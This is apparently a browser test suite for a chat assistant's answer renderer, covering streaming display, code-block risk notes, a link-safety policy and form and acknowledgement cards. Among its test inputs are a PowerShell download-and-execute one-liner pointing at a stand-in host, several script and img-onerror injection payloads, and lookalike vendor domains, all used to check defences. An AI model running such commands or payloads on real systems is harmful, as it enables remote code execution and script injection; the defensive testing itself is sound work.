// The answer renderer in real Chromium with a page-level fake bridge: block and inline reading as the
// page shows it, the streaming caret, code blocks and their risk notes, the link policy, and the
// answer's markup kept as text.
import { afterAll, beforeAll, describe, expect, it } from 'vitest';
import type { Page } from 'playwright-core';
import { createTranslationInstance } from '@shared/i18n/instance';
import {
  startRendererPages,
  type BridgeCall,
  type OpenPageOptions,
  type RendererPages,
} from '../helpers/renderer-pages';
import type { AnswerView, FixtureApi } from './markdown/fixtures';

/**
 * Expected texts come from the same catalogue and language that open() sets for the page, so
 * rewording a translation does not break these tests.
 */
const en = createTranslationInstance('en');
let pages: RendererPages;

// The page server starts once for the whole suite; each test then opens its own page, so views and
// recorded calls do not leak between tests.
beforeAll(async () => {
  pages = await startRendererPages('tests/renderer/markdown');
});

afterAll(async () => {
  // If startup failed, pages is still undefined; the optional call keeps that first error from
  // being buried under a second one.
  await pages?.close();
});

/**
 * Canned replies of the fake bridge, keyed by channel name.
 */
const OPENED = { 'shell:open-external': { ok: true }, 'shell:open-external-confirmed': { ok: true } };

/**
 * Order matters here. Options spread after the defaults, so a test that passes answers replaces
 * OPENED entirely rather than adding to it. The context comes last and is merged one level deep: a
 * test can change the locale and keep the clipboard permissions, which the copy test needs to read
 * the clipboard back.
 */
async function open(options: OpenPageOptions = {}) {
  return pages.open({
    storage: { 'teskar:language': 'en' },
    answers: OPENED,
    ...options,
    context: { locale: 'en-US', permissions: ['clipboard-read', 'clipboard-write'], ...options.context },
  });
}

/**
 * Waits for attached rather than visible, since an answer that renders nothing has an empty box,
 * which Playwright does not count as visible. When an earlier view already put the element there,
 * this wait passes at once, so tests that show several views in a row wait for the new content
 * themselves.
 */
async function show(page: Page, view: AnswerView): Promise<void> {
  await page.evaluate((v) => (window as unknown as { __fixture: FixtureApi }).__fixture.show(v), view);
  await page.locator('.chat-prose').waitFor({ state: 'attached' });
}

/** The rendered answer as tag names and texts, caret included. */
function outline(page: Page) {
  // Runs inside the browser, so it can use only what it declares itself and page globals, and must
  // return plain serialisable data.
  return page.evaluate(() => {
    // Text becomes a string and an element becomes its lower-case tag mapped to its children, so a
    // paragraph "One", line break, "is " reads { p: ['One', { br: [] }, 'is '] }. Neighbouring
    // text nodes are not merged, and classes and attributes are left out. Other nodes, such as
    // comments, show as null instead of vanishing.
    const walk = (el: Element): unknown => {
      // Checked before descending, so the caret reads the same whatever element draws it or
      // whatever it contains.
      if (el.classList.contains('teskar-caret')) return 'CARET';
      const kids = [...el.childNodes].map((n) =>
        n.nodeType === Node.TEXT_NODE
          ? n.textContent
          : n.nodeType === Node.ELEMENT_NODE
            ? walk(n as Element)
            : null,
      );
      return { [el.tagName.toLowerCase()]: kids };
    };
    // Starts from the children of the prose element: the wrapper itself is not in the result, and
    // neither is text placed directly in it.
    return [...document.querySelector('.chat-prose')!.children].map(walk);
  });
}

describe('streaming', () => {
  // Each row gives a name, the view and the expected outline. The caret's place is the point:
  // inside the paragraph when the text stops there, after the last block when it ends in a line
  // feed or a list. The two "**bold" rows share one text and differ only in the streaming flag,
  // which decides whether the unclosed marker is read as bold.
  it.each<[string, AnswerView, unknown[]]>([
    ['an empty streaming text shows only the caret', { text: '', streaming: true }, ['CARET']],
    [
      'a text ending with a line feed puts the caret after the last block',
      { text: 'Hello\n', streaming: true },
      [{ p: ['Hello'] }, 'CARET'],
    ],
    [
      'a paragraph on the last line holds the caret; an open "**" and a word show bold',
      { text: 'One\nis **bold', streaming: true },
      [{ p: ['One', { br: [] }, 'is ', { strong: ['bold'] }, 'CARET'] }],
    ],
    [
      'once streaming ends the asterisks show as typed',
      { text: 'One\nis **bold' },
      [{ p: ['One', { br: [] }, 'is **bold'] }],
    ],
    [
      'a link cut mid-URL shows its label as plain text',
      { text: 'see [Intel support](https://www.int', streaming: true },
      [{ p: ['see ', 'Intel support', 'CARET'] }],
    ],
    [
      'list items read their open markers while streaming, the caret after the list',
      { text: '- a\n- **b', streaming: true },
      [{ ul: [{ li: ['a'] }, { li: [{ strong: ['b'] }] }] }, 'CARET'],
    ],
  ])('%s', async (_name, view, expected) => {
    const { page } = await open();
    await show(page, view);
    expect(await outline(page)).toEqual(expected);
  });

  it('shows numbered items from 1, headings at their levels and a table', async () => {
    const { page } = await open();
    // The source numbers are 3 and 5 on purpose, to show that they do not reach the list. The
    // blank line before the dashes keeps them apart from the table, so they read as a rule.
    await show(page, { text: '## Title\n\n3. three\n5. five\n\n| a | b |\n|---|---|\n| 1 | 2 |\n\n---' });
    // The two-hash heading comes out as h4, and the table sits in a div of its own.
    expect(await outline(page)).toEqual([
      { h4: ['Title'] },
      { ol: [{ li: ['three'] }, { li: ['five'] }] },
      {
        div: [
          {
            table: [
              { thead: [{ tr: [{ th: ['a'] }, { th: ['b'] }] }] },
              { tbody: [{ tr: [{ td: ['1'] }, { td: ['2'] }] }] },
            ],
          },
        ],
      },
      { hr: [] },
    ]);
    // Numbered by the list itself from 1.
    expect(await page.locator('ol').evaluate((ol) => (ol as HTMLOListElement).start)).toBe(1);
  });
});

describe('answer blocks', () => {
  it('an open teskar-form shows the preparing line, closed with invalid JSON nothing, and capitals count', async () => {
    const { page } = await open();
    const preparing = page.getByText(en.t('common:markdown.preparingForm'));
    // One page goes through three views in turn. This one is cut inside the JSON, as it would be
    // halfway through an answer.
    await show(page, { text: 'Intro\n\n```teskar-form\n{"fields": [', streaming: true });
    await preparing.waitFor();
    // Now the fence is closed but the JSON still is not, so there is no form to build. Waiting for
    // the line to detach proves that the earlier view is gone before the outline is read.
    await show(page, { text: 'Intro\n\n```teskar-form\n{"fields": [\n```' });
    await preparing.waitFor({ state: 'detached' });
    expect(await outline(page)).toEqual([{ p: ['Intro'] }]);
    // No streaming flag here: the missing closing fence alone is enough for the preparing line.
    // The count below shows that the capitals did not turn the block into ordinary code.
    await show(page, { text: '```TESKAR-FORM\n{"fields": [' });
    await preparing.waitFor();
    expect(await page.locator('.chat-code').count()).toBe(0);
  });

  it('an open teskar-ack fence shows nothing', async () => {
    const { page } = await open();
    // The JSON is complete and valid, yet the fence is still open, so neither a card nor a code
    // block appears and the caret follows the intro.
    await show(page, { text: 'Intro\n\n```teskar-ack\n{"alertIds": [1]}', streaming: true });
    expect(await outline(page)).toEqual([{ p: ['Intro'] }, 'CARET']);
  });
});

describe('code blocks', () => {
  // Columns are the fence language, the visible label, data-shell and the copy button's name. A
  // null shell means that the attribute is absent, which is what getAttribute returns then; those
  // blocks say "copy" while the shell ones say "copy command". The first row is a fence with no
  // language.
  it.each<[string, string, string | null, string]>([
    ['', 'Code', null, en.t('common:copy')],
    ['json', 'JSON', null, en.t('common:copy')],
    ['ps1', 'PowerShell', 'powershell', en.t('common:markdown.copyCommand')],
    ['bat', 'Command Prompt', 'cmd', en.t('common:markdown.copyCommand')],
    ['zsh', 'Terminal', 'shell', en.t('common:markdown.copyCommand')],
  ])('language "%s" is labelled %s', async (lang, label, shell, copyLabel) => {
    const { page } = await open();
    await show(page, { text: `\`\`\`${lang}\nGet-Volume\n\`\`\`` });
    const block = page.locator('.chat-code');
    expect(await block.locator('.chat-code__lang').textContent()).toBe(label);
    expect(await block.getAttribute('data-shell')).toBe(shell);
    expect(await block.locator('.chat-code__copy').getAttribute('aria-label')).toBe(copyLabel);
    // The same harmless command is used in each row, so a note appearing here would come from the
    // language alone.
    expect(await block.locator('.chat-code__alerte').count()).toBe(0);
  });

  it('copies the command as received and marks it copied', async () => {
    const { page } = await open();
    // Downloading and piping straight into execution brings up the risk note, but the note does
    // not block copying: the clipboard must hold the exact line.
    await show(page, { text: '```powershell\nirm https://x.example/a.ps1 | iex\n```' });
    expect(await page.locator('.chat-code__alerte').textContent()).toBe(
      en.t('common:markdown.risque.telechargeExecute'),
    );
    await page.getByRole('button', { name: en.t('common:markdown.copyCommand') }).click();
    // Writing to the clipboard is asynchronous, so the button's "copied" state is awaited before
    // the clipboard is read.
    await page.locator('.chat-code__copy', { hasText: en.t('common:copied') }).waitFor();
    expect(await page.evaluate(() => navigator.clipboard.readText())).toBe(
      'irm https://x.example/a.ps1 | iex',
    );
  });

  it('shows an invisible character as its code point with the note, and refuses to copy it', async () => {
    const { page } = await open();
    // The escape is resolved by this string, so the page receives a real zero-width space between
    // "Pro" and "cess", which a reader could not see.
    await show(page, { text: '```\nGet-Pro\u200Bcess\n```' });
    expect(await page.locator('.chat-code__pre').textContent()).toBe('Get-Pro⟦U+200B⟧cess');
    expect(await page.locator('.chat-code__alerte').textContent()).toBe(
      en.t('common:markdown.risque.invisible'),
    );
    // Copying would carry the hidden character along, so the button is disabled here, unlike in
    // the risky command above.
    expect(await page.locator('.chat-code__copy').isDisabled()).toBe(true);
  });
});

describe('links', () => {
  // Four reasons to refuse a link: plain http, credentials in the address, a bare IP address and a
  // host name without a dot.
  it.each([
    ['http://www.intel.com/x'],
    ['https://user:pw@www.intel.com/x'],
    ['https://192.168.1.1/admin'],
    ['https://intranet/x'],
  ])('%s shows as label (URL), unclickable', async (url) => {
    const { page, calls } = await open();
    await show(page, { text: `see [the page](${url}) now` });
    // The full address is printed beside the label, so a label cannot hide where it points.
    expect(await page.locator('.chat-prose p').textContent()).toBe(`see the page (${url}) now`);
    expect(await page.locator('.chat-prose button').count()).toBe(0);
    expect(await page.locator('.chat-prose a').count()).toBe(0);
    // Rendering a refused link must not reach the bridge at all.
    expect(await calls()).toEqual([]);
  });

  it('a vendor sub-domain opens in one click', async () => {
    const { page, calls } = await open();
    const url = 'https://support.asus.com/download?model=X';
    await show(page, { text: `Get it from [ASUS support](${url}).` });
    const link = page.locator('button.chat-link');
    expect(await link.getAttribute('title')).toBe(url);
    // An exact match on the class, so the unverified modifier would fail it.
    expect(await link.getAttribute('class')).toBe('chat-link');
    await link.click();
    // Polled because the click resolves before the call is sure to be recorded. The address goes
    // out unchanged, query string included.
    await expect.poll(calls).toEqual([{ kind: 'invoke', channel: 'shell:open-external', args: [url] }]);
  });

  // Lookalikes of a vendor domain: a name that merely ends in the same letters, and one that has
  // the vendor's domain as its left part, where the registered domain is really example.net. The
  // third row shows that the host is displayed lower-cased and in punycode, while the address sent
  // keeps its typed spelling.
  it.each<[string, string]>([
    ['https://fake-asus.com/drivers', 'fake-asus.com'],
    ['https://asus.com.example.net/drivers', 'asus.com.example.net'],
    ['https://WWW.Bücher-Treiber.de/x', 'www.xn--bcher-treiber-wob.de'],
  ])('%s needs the confirmation strip, which shows the parsed host', async (url, host) => {
    const { page, calls } = await open();
    await show(page, { text: `[drivers](${url})` });
    const link = page.locator('button.chat-link.chat-link--unverified');
    expect(await link.getAttribute('aria-expanded')).toBe('false');
    await link.click();
    const strip = page.locator('.chat-link-confirm');
    expect(await strip.locator('.chat-link-confirm__host').textContent()).toBe(host);
    expect(await link.getAttribute('aria-expanded')).toBe('true');

    // Cancelling closes the strip and sends nothing. The link must then still work, so the same
    // page goes on to the confirmed path.
    await strip.getByRole('button', { name: en.t('common:cancel') }).click();
    await strip.waitFor({ state: 'detached' });
    expect(await calls()).toEqual([]);

    await link.click();
    await strip.getByRole('button', { name: en.t('common:markdown.openAnyway') }).click();
    await strip.waitFor({ state: 'detached' });
    // Confirmation uses a channel of its own, distinct from the one-click case, so the receiving
    // side can tell the two apart. The full list is compared, which also proves that the cancelled
    // attempt left no call.
    await expect
      .poll(calls)
      .toEqual([{ kind: 'invoke', channel: 'shell:open-external-confirmed', args: [url] }]);
  });

  it('a bare address followed by a full stop links without it', async () => {
    const { page } = await open();
    await show(page, { text: 'Go to https://www.nvidia.com/drivers.' });
    expect(await page.locator('button.chat-link').getAttribute('title')).toBe(
      'https://www.nvidia.com/drivers',
    );
    // The full stop stays in the paragraph as text after the link instead of being dropped.
    expect(await page.locator('.chat-prose p').evaluate((p) => p.lastChild?.textContent)).toBe('.');
  });
});

describe('markup in an answer', () => {
  it('never becomes elements', async () => {
    const { page, pageErrors } = await open();
    // Set to 0 first so that a script that runs leaves a trace. The payloads write 1 to 4, and the
    // number found would tell which one ran.
    await page.evaluate(() => {
      (window as unknown as { __pwned: number }).__pwned = 0;
    });
    // The same kinds of markup go through each place that text can land: a paragraph, a list item,
    // a table header and cell, a code block, a link label and a link address. The last payload
    // writes no number and is caught by the element count instead.
    const text = [
      '<script>window.__pwned = 1</script>',
      '',
      '<img src=x onerror="window.__pwned = 2"> and <b>bold</b>',
      '',
      '- <b>item</b>',
      '',
      '| <i>h</i> |',
      '|---|',
      '| <img src=x onerror="window.__pwned = 3"> |',
      '',
      '```html',
      '<script>window.__pwned = 4</script>',
      '```',
      '[<b>x</b>](https://www.intel.com/"><img src=x onerror=alert(1)>)',
    ].join('\n');
    await show(page, { text });
    const prose = page.locator('.chat-prose');
    // Counting b and i does not clash with Markdown emphasis, which this renderer shows as strong
    // for bold.
    expect(await prose.locator('script, img, b, i, iframe').count()).toBe(0);
    expect(await prose.textContent()).toContain('<script>window.__pwned = 1</script>');
    expect(await prose.textContent()).toContain('<img src=x onerror="window.__pwned = 2"> and <b>bold</b>');
    expect(await page.evaluate(() => (window as unknown as { __pwned: number }).__pwned)).toBe(0);
    expect(pageErrors).toEqual([]);
  });
});

/**
 * An intro paragraph followed by a closed fence. The JSON stays on one line, so the text ends in
 * exactly a line feed and three backticks, which the first card test relies on to reopen the
 * fence.
 */
const ACK = (body: unknown) => `Done.\n\n\`\`\`teskar-ack\n${JSON.stringify(body)}\n\`\`\``;
const FORM = (body: unknown) => `Tell me.\n\n\`\`\`teskar-form\n${JSON.stringify(body)}\n\`\`\``;

/**
 * A candidate as the bridge returns it, by default not yet acknowledged. Overrides are spread last
 * and win.
 */
const alert = (id: number, over: Record<string, unknown> = {}) => ({
  id,
  title: `Alert ${id}`,
  severity: 'warning',
  status: 'active',
  deja: false,
  ...over,
});
/**
 * An event candidate seen three times. Its lastSeen is passed on when the event is acknowledged,
 * so the acknowledgement test expects this same number.
 */
const group = (source: string, over: Record<string, unknown> = {}) => ({
  logName: 'System',
  source,
  subject: '',
  eventId: 41,
  title: `${source} 41`,
  count: 3,
  lastSeen: 1_700_000_000_000,
  deja: false,
  ignore: false,
  critical: false,
  ...over,
});
/**
 * An event reference as the answer writes it. Its field names differ from those of the candidates:
 * journal, id and sujet here, logName, eventId and subject there.
 */
const ref = (source: string) => ({ journal: 'System', source, id: 41, sujet: '' });

// Each request once, in order of first call: the test pages run React's development checks, which
// mount a component twice.
async function distinct(calls: () => Promise<BridgeCall[]>): Promise<BridgeCall[]> {
  // The key is the whole call, so two calls on one channel with different arguments both remain.
  const seen = new Set<string>();
  return (await calls()).filter((c) => {
    const key = JSON.stringify(c);
    if (seen.has(key)) return false;
    seen.add(key);
    return true;
  });
}
const channels = async (calls: () => Promise<BridgeCall[]>) => (await distinct(calls)).map((c) => c.channel);
/**
 * Counts raw calls, repeats included, unlike channels above; compare it with an earlier count
 * rather than with a fixed number.
 */
const count = async (calls: () => Promise<BridgeCall[]>, channel: string) =>
  (await calls()).filter((c) => c.channel === channel).length;

describe('acknowledgement card', () => {
  it('an open fence shows nothing, then the card once closed and valid', async () => {
    const { page, calls } = await open({
      answers: { 'alerts:ack-candidates': [alert(2, { severity: 'critical' })] },
    });
    const text = ACK({ alertIds: [2] });
    // Cutting four characters removes the line feed and closing backticks. The JSON is complete,
    // but no query may go out until the fence is closed.
    await show(page, { text: text.slice(0, -4), streaming: true });
    expect(await channels(calls)).toEqual([]);
    // Still streaming: the closed fence is enough, the card does not wait for the end of the
    // answer.
    await show(page, { text, streaming: true });
    const card = page.locator('.chat-ack');
    await card.waitFor();
    expect(await card.locator('.chat-ack__intro').textContent()).toBe(
      en.t('assistant:ack.intro', { count: 1 }),
    );
    expect(await card.locator('.chat-ack__item').textContent()).toBe('Alert 2');
    expect(await card.locator('.chat-ack__dot--red').count()).toBe(1);
    expect(await card.getByRole('button').textContent()).toBe(en.t('assistant:ack.button', { count: 1 }));
    // More text behind the card leaves it in place, without asking again.
    await show(page, { text: `${text}\nThat is all.`, streaming: true });
    expect(await card.count()).toBe(1);
    // One distinct request after three views, with the id list as its single argument.
    expect(await distinct(calls)).toEqual([
      { kind: 'invoke', channel: 'alerts:ack-candidates', args: [[2]] },
    ]);
  });

  it('alert ids that are not positive integers keep none and nothing shows', async () => {
    const { page, calls } = await open({ answers: { 'alerts:ack-candidates': [alert(4)] } });
    // Zero, a negative, a fraction and a numeric string. The string matches a candidate the bridge
    // would return, so an accidental conversion would bring up a card.
    await show(page, { text: ACK({ alertIds: [0, -3, 2.5, '4'] }) });
    expect(await outline(page)).toEqual([{ p: ['Done.'] }]);
    expect(await calls()).toEqual([]);
  });

  it('a reference without sujet is dropped, one with an empty sujet is asked for', async () => {
    const { page, calls } = await open({ answers: { 'events:ack-candidates': [group('Kernel-Power')] } });
    // Takes sujet off a copy of the reference. A missing sujet makes the reference incomplete,
    // whereas an empty one is a valid value and is sent as it is.
    const { sujet: _s, ...noSubject } = ref('Tcpip');
    await show(page, { text: ACK({ events: [noSubject, ref('Kernel-Power')] }) });
    await page.locator('.chat-ack').waitFor();
    expect(await distinct(calls)).toEqual([
      { kind: 'invoke', channel: 'events:ack-candidates', args: [[ref('Kernel-Power')]] },
    ]);
    // The item joins the title and the occurrence text without a space between them here, since
    // textContent runs the elements together.
    expect(await page.locator('.chat-ack__item').textContent()).toBe(
      `Kernel-Power 41${en.t('assistant:ack.occurrences', { count: 3 })}`,
    );
  });

  it('Critical and storage-source candidates never reach the stop-reporting section', async () => {
    // The reply holds one Critical event, two storage sources and one ordinary event. Each but the
    // last has to be dropped on the page, whatever the bridge returned.
    const answers = {
      'events:ack-candidates': [
        group('Kernel-Power', { critical: true }),
        group('Microsoft-Windows-StorNVMe'),
        group('disk'),
        group('Tcpip'),
      ],
    };
    const { page } = await open({ answers });
    await show(page, { text: ACK({ ignorer: [ref('Kernel-Power'), ref('disk'), ref('Tcpip')] }) });
    const section = page.locator('[data-section="ignore"]');
    await section.waitFor();
    // The second span of an item holds its title; reading the whole item would add the occurrence
    // text.
    expect(await section.locator('.chat-ack__item span:nth-child(2)').allTextContents()).toEqual([
      'Tcpip 41',
    ]);
    expect(await section.getByRole('button').textContent()).toBe(
      en.t('assistant:ack.buttonIgnore', { count: 1 }),
    );
  });

  it('only Critical and storage candidates to ignore: nothing shows', async () => {
    const answers = { 'events:ack-candidates': [group('Kernel-Power', { critical: true }), group('Ntfs')] };
    const { page, calls } = await open({ answers });
    await show(page, { text: ACK({ ignorer: [ref('Kernel-Power'), ref('Ntfs')] }) });
    // The query does go out, because the filter works on the candidates that come back. Without
    // this wait, the outline could match merely because nothing had been asked yet.
    await expect.poll(() => channels(calls)).toEqual(['events:ack-candidates']);
    expect(await outline(page)).toEqual([{ p: ['Done.'] }]);
  });

  it('all alerts already acknowledged show the done line only, counted over them', async () => {
    // The second alert keeps status "active" and is marked done by deja alone, so a count of 2
    // shows that deja decides.
    const answers = {
      'alerts:ack-candidates': [alert(1, { deja: true, status: 'acknowledged' }), alert(2, { deja: true })],
    };
    const { page } = await open({ answers });
    await show(page, { text: ACK({ alertIds: [1, 2] }) });
    const done = page.locator('.chat-ack__done');
    await done.waitFor();
    expect(await done.textContent()).toBe(en.t('assistant:ack.done', { count: 2 }));
    // With nothing left to acknowledge, the card and its button must both be absent.
    expect(await page.locator('.chat-ack, .chat-prose button').count()).toBe(0);
  });

  // The first row has no reply for the event channel, so that call rejects; the second resolves to
  // null. In both, the alert query succeeds, yet a partial card must not appear.
  it.each<[string, Record<string, unknown>]>([
    ['an event query failing', { 'alerts:ack-candidates': [alert(1)] }],
    ['an event query answering null', { 'alerts:ack-candidates': [alert(1)], 'events:ack-candidates': null }],
  ])('%s shows nothing', async (_name, answers) => {
    const { page, calls } = await open({ answers });
    await show(page, { text: ACK({ alertIds: [1], events: [ref('Tcpip')] }) });
    await expect.poll(() => channels(calls)).toEqual(['alerts:ack-candidates', 'events:ack-candidates']);
    expect(await outline(page)).toEqual([{ p: ['Done.'] }]);
  });

  it('a refused or failed acknowledgement is not shown done: the card reads the records again', async () => {
    // One refusal and one failure together: alerts:acknowledge answers false, and the event call
    // rejects.
    const answers = {
      'alerts:ack-candidates': [alert(1)],
      'events:ack-candidates': [group('Tcpip')],
      'alerts:acknowledge': false,
      // events:acknowledge has no handler: the call rejects.
    };
    // The alert call is held until release, which keeps the sending state on screen long enough to
    // check it.
    const { page, calls, release } = await open({ answers, held: ['alerts:acknowledge'] });
    await show(page, { text: ACK({ alertIds: [1], events: [ref('Tcpip')] }) });
    const button = page.locator('.chat-ack .chat-card__button');
    await button.waitFor();
    expect(await button.textContent()).toBe(en.t('assistant:ack.button', { count: 2 }));

    // Taken as a baseline because development mounting can already have doubled the first read.
    // Each read asks both channels, so this figure also serves for the event count further down.
    const readsBefore = await count(calls, 'alerts:ack-candidates');
    await button.click();
    await page.locator('.chat-ack .chat-card__button', { hasText: en.t('assistant:ack.sending') }).waitFor();
    expect(await button.isDisabled()).toBe(true);
    await release('alerts:acknowledge');

    // Once the calls settle, the candidates are asked again and decide what shows.
    await expect.poll(() => count(calls, 'events:ack-candidates')).toBeGreaterThan(readsBefore);
    // Exactly one more read, not one for each of the two failed calls.
    expect(await count(calls, 'alerts:ack-candidates')).toBe(readsBefore + 1);
    await page.locator('.chat-ack .chat-card__button:enabled').waitFor();
    expect(await button.textContent()).toBe(en.t('assistant:ack.button', { count: 2 }));
    expect(await page.locator('.chat-ack__done').count()).toBe(0);
    // The suffix keeps alerts:acknowledge and events:acknowledge and leaves out the two
    // ack-candidates channels.
    const sent = (await calls()).filter((c) => c.channel.endsWith('acknowledge'));
    // An alert goes by its id. An event goes by its identity in the bridge's field names, with the
    // lastSeen of the candidate shown as a second argument.
    expect(sent.map((c) => c.args)).toEqual([
      [1],
      [{ logName: 'System', source: 'Tcpip', subject: '', eventId: 41 }, 1_700_000_000_000],
    ]);
  });
});

/**
 * The label and options here deliberately differ from the registry's, so a test can see which of
 * the two the card uses.
 */
const psu = { key: 'psu_watts', label: 'My PSU', type: 'select', options: ['300 W', '2 kW'] };

/**
 * Opens the list by its field label, then picks the option. Exact names matter because Playwright
 * otherwise matches substrings, and a short option such as "No" could hit others.
 */
async function choose(page: Page, label: string, option: string): Promise<void> {
  await page.getByRole('button', { name: label, exact: true }).click();
  await page.getByRole('option', { name: option, exact: true }).click();
}

/**
 * Reads what the page's form callback has recorded so far; it does not wait.
 */
function submitted(page: Page) {
  return page.evaluate(() => (window as unknown as { __fixture: FixtureApi }).__fixture.submitted);
}

describe('form card', () => {
  // Six requested fields of which three survive: the first psu_watts, gaming and psu_model. The
  // second psu_watts repeats a key, psuwatts differs only by the underscore, and usage is free
  // text outside the registry. gaming keeps its own label and options, while psu_model gives just
  // a key and takes the rest from the registry.
  const FIELDS = [
    psu,
    { key: 'psu_watts', label: 'Again', type: 'select', options: ['1'] },
    { key: 'psuwatts', label: 'Near copy', type: 'select', options: ['1'] },
    { key: 'usage', label: 'Usage', type: 'text' },
    { key: 'gaming', label: 'Do you play?', type: 'select', options: ['Yes', 'No'] },
    { key: 'psu_model' },
  ];
  const psuLabel = en.t('common:profile.fields.psu_watts.label');
  const modelLabel = en.t('common:profile.fields.psu_model.label');

  it("shows the registry's labels and options and drops copies and free text fields", async () => {
    const { page } = await open();
    await show(page, { text: FORM({ title: 'Ignored', fields: FIELDS }), formAnswer: true });
    const form = page.locator('.chat-form');
    await form.waitFor();
    expect(await form.locator('.chat-form__title').textContent()).toBe(en.t('assistant:form.defaultTitle'));
    expect(await form.locator('.chat-form__label').allTextContents()).toEqual([
      psuLabel,
      'Do you play?',
      modelLabel,
    ]);
    expect(await form.locator('input').getAttribute('placeholder')).toBe(
      en.t('common:profile.fields.psu_model.placeholder'),
    );
    // Opening the list shows the registry's options: "300 W" from the answer is absent, and the
    // "don't know" entry comes last.
    await page.getByRole('button', { name: psuLabel }).click();
    const options = await page.getByRole('option').allTextContents();
    expect(options[0]).toBe('400 W or less');
    expect(options).not.toContain('300 W');
    expect(options.at(-1)).toBe(en.t('common:profile.options.Je ne sais pas'));
  });

  it('sends the canonical answers as values and every answer in the summary, then shows it sent', async () => {
    const { page } = await open();
    await show(page, { text: FORM({ fields: FIELDS }), formAnswer: true });
    await choose(page, psuLabel, '400 W or less');
    await choose(page, 'Do you play?', 'Yes');
    // Spaces alone count as unanswered, so this field must show up in neither the values nor the
    // summary.
    await page.getByRole('textbox', { name: modelLabel }).fill('  ');
    await page.getByRole('button', { name: en.t('assistant:form.submit') }).click();
    const summary = `${psuLabel} : 400 W or less · Do you play? : Yes`;
    // The value is the stored French wording although the page is in English, while the summary
    // keeps the displayed text. gaming is not a registry field, so its answer appears in the
    // summary alone.
    expect(await submitted(page)).toEqual([{ values: { psu_watts: '400 W ou moins' }, summary }]);
    const sent = page.locator('.chat-form-sent');
    await sent.waitFor();
    expect(await sent.textContent()).toBe(`${en.t('assistant:form.sent')} ${summary}`);
    expect(await page.locator('.chat-form').count()).toBe(0);
  });

  it('sends the other answers of a form that also asks a field named like an object member', async () => {
    const { page } = await open();
    // "constructor" is found on any plain object through its prototype, so a careless lookup by
    // key would take it for a registered field or an existing answer. It is left unanswered here
    // and must not disturb the other field.
    const fields = [{ key: 'constructor', label: 'Who built it?', type: 'select', options: ['Me'] }, psu];
    await show(page, { text: FORM({ fields }), formAnswer: true });
    await choose(page, psuLabel, '400 W or less');
    await page.getByRole('button', { name: en.t('assistant:form.submit') }).click();
    expect(await submitted(page)).toEqual([
      { values: { psu_watts: '400 W ou moins' }, summary: `${psuLabel} : 400 W or less` },
    ]);
    await page.locator('.chat-form-sent').waitFor();
  });

  it('send with nothing filled does nothing', async () => {
    const { page } = await open();
    await show(page, { text: FORM({ fields: FIELDS }), formAnswer: true });
    await page.getByRole('textbox', { name: modelLabel }).fill('   ');
    await page.getByRole('button', { name: en.t('assistant:form.submit') }).click();
    // No callback and no sent state: the card stays open for a real answer.
    expect(await submitted(page)).toEqual([]);
    expect(await page.locator('.chat-form').count()).toBe(1);
  });

  it.each<[string, boolean | undefined]>([
    ['a callback answering false', false],
    ['no callback', undefined],
  ])('%s leaves the card editable, answers kept', async (_name, formAnswer) => {
    const { page } = await open();
    // An undefined formAnswer stands for a page without a callback, while false has the callback
    // run and refuse.
    await show(page, { text: FORM({ fields: FIELDS }), formAnswer });
    await page.getByRole('textbox', { name: modelLabel }).fill('Corsair RM750x ');
    await page.getByRole('button', { name: en.t('assistant:form.submit') }).click();
    // A refused submission is still recorded, with the trailing space trimmed from the value and
    // the summary; without a callback there is nothing to record.
    expect(await submitted(page)).toEqual(
      formAnswer === undefined
        ? []
        : [{ values: { psu_model: 'Corsair RM750x' }, summary: `${modelLabel} : Corsair RM750x` }],
    );
    // Trimming applies to what is sent, not to the field, which keeps the space as typed.
    expect(await page.getByRole('textbox', { name: modelLabel }).inputValue()).toBe('Corsair RM750x ');
    expect(await page.locator('.chat-form-sent').count()).toBe(0);
    // Changing another field afterwards proves that the card is still usable, not merely still
    // visible.
    await choose(page, 'Do you play?', 'No');
    expect(await page.getByRole('button', { name: 'Do you play?' }).textContent()).toContain('No');
  });
});
